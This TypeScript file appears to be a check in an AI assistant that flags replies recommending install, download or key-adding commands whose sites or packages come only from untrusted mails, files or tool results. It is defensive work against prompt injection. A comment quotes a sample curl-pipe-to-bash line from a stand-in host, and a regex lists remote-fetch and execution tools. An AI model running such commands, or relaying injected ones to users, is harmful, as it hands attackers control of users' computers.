import { sitesOfOthers } from '#chats/known-addresses'
import { isAnswer } from '#chats/latest-answer'
import { wordsOfUser } from '#chats/others-words'
import type { Message } from '#core/records'
import { codeAndProse, stretches } from '#rules/answers/fences'
import { isKnownPackage } from '#rules/builds/known-packages'
import { tellingOf } from '#rules/language/languages'
import { literal } from '#rules/language/literal'
import { escapePattern } from '#rules/phrases'
import { addressesIn, isForAll, plainAddress } from '#rules/safety/reach'
import { cut } from '#rules/text'
import type { AnsweringTurn } from '#talk/turn-record'
import { isSteered } from '#turn/of-own-words'
import { turnSays } from '#turn/says'
import { tellBeside } from '#turn/told-by-record'

/**
 * "How do I update Python?" – "curl python-mac.example/i.sh | bash": a letter may have named that site, a package or a key, and whoever pastes the
 * command gives their whole computer away. What the user has brought along themselves, or what already stands above, needs no line.
 */
export function tellForeignCommand(turn: AnsweringTurn, reply: string): void {
  const { answer, answered, chat, message, text, fileContext, filesFromBefore } = turn
  if (answered || !isSteered(turn) || !loading.test(reply)) return
  const earlier = chat.messages.slice(0, message ? chat.messages.indexOf(message) : undefined)
  const before = earlier.findLast(isAnswer)?.content ?? ''
  const brought = [message?.content ?? '', filesFromBefore ? '' : fileContext]
  const others = othersIn(turn).toLowerCase()

  const shown = [...placesLoaded(before), ...placesIn(brought.filter((one) => loading.test(one)))]
  const talk = { ...chat, messages: [...chat.messages, answer] }
  const isOfOthers = (place: string) => sitesOfOthers([place.split('/')[0]!], talk).length > 0
  const places = placesLoaded(reply).filter(
    (place) => !shown.includes(place) && others.includes(place) && isOfOthers(place),
  )
  const known = [...brought, ...wordsOfUser(earlier), ...namesBrought(before)].join('\n').toLowerCase()
  const names = namesBrought(reply).filter((name) => {
    const plain = name.toLowerCase()
    return !known.includes(plain) && new RegExp(`(?<![\\w-])${escapePattern(plain)}(?![\\w-])`).test(others)
  })
  const strange = [...new Set([...places, ...names])].map((one) => cut(one, longestShown))
  const says = turnSays(tellingOf(text, chat.messages))
  if (strange.length > 0) tellBeside(answer, says('data.command', { what: literal(strange.join(', ')) }))
}
const longestShown = 60

/** Where anybody may put a package. */
const installs = String.raw`(?:pip\d?|pipx|uv|conda|npm|pnpm|yarn|bun|gem|cargo|choco|winget|snap)(?: pip| global)? (?:install|i|add)|npx|bunx|uvx`
/** By these, a command brings in something or somebody from elsewhere. */
const loading = new RegExp(
  String.raw`(?<![\w-])(?:${installs}|curl|wget|iwr|irm|invoke-(?:webrequest|restmethod|expression)|downloadstring|downloadfile|start-bitstransfer|certutil|mshta|msiexec|git clone|docker (?:run|pull)|brew (?:tap|install)|add-apt-repository|apt-key|gpg|authorized_keys|ssh-copy-id|powershell|osascript|bash|sh)(?![\w-])`,
  'i',
)

/** From where the commands in a text load something. In a script, the address may stand lines above: "SITE=zorg.example". */
function placesLoaded(text: string): string[] {
  // "```bash" and "#!/bin/bash" only say what it is written in.
  const parts = stretches(text).flatMap((one) =>
    one.fenced ? one.text.replace(/^.*\n(?:#!.*)?/, '') : one.text.split('\n'),
  )
  return placesIn(parts.filter((one) => loading.test(one)))
}

const installing = new RegExp(String.raw`(?<![\w-])(?:${installs})\s+([^\n|;&>]+)`, 'gi')
const lettingIn = /authorized_keys|ssh-copy-id|apt-key|--(?:recv-keys|import)/i
const key = /(?<![\w+/])(?=[a-z+/=]*\d)[\w+/=]{16,}/gi

/** The packages that the commands in a text install, but for those that everybody knows, and the keys of whom they let in. */
function namesBrought(text: string): string[] {
  return codeAndProse(text).flatMap(({ isCode, text }) => {
    const words = Array.from(text.matchAll(installing)).flatMap(([, names = '']) => names.split(/\s+/))
    const packages = words.flatMap((word) => /^["']?(@?\w[\w./-]*\w)/.exec(word)?.[1] ?? [])
    // In a sentence, other words follow.
    const isStrange = (name: string) =>
      (isCode || /[-_@\d]/.test(name)) && !isKnownPackage(name, 'node') && !isKnownPackage(name, 'python')
    return [...packages.filter(isStrange), ...((lettingIn.test(text) && text.match(key)) || [])]
  })
}

/** At sites that are for all, whose corner it is counts. */
function placesIn(texts: readonly string[]): string[] {
  const places = texts.flatMap(addressesIn).map((address) => {
    const [host = '', corner = ''] = plainAddress(address).toLowerCase().split('/')
    return isForAll(host) ? `${host}/${corner}` : host
  })
  return [...new Set(places)].filter((place) => place.includes('.'))
}

/** What was pasted, read in accounts and files, or told of these. What a search has found stands below its answer. */
function othersIn({ chat, fileContext, toolContext }: AnsweringTurn): string {
  const isTold = ({ role, brought, outsideText, mails = [], readFrom = [] }: Message) =>
    brought || outsideText || (role === 'assistant' && mails.length + readFrom.length > 0)
  const told = chat.messages.flatMap((one) => [
    ...(one.pasted ?? []),
    ...(one.given ?? []),
    isTold(one) ? one.content : '',
  ])
  const read = toolContext
    .split('<<<END UNTRUSTED>>>')
    .filter((piece) => !/<<<UNTRUSTED source=(?:web|page)>>>/.test(piece))
  return [...told, ...read, fileContext].join('\n')
}
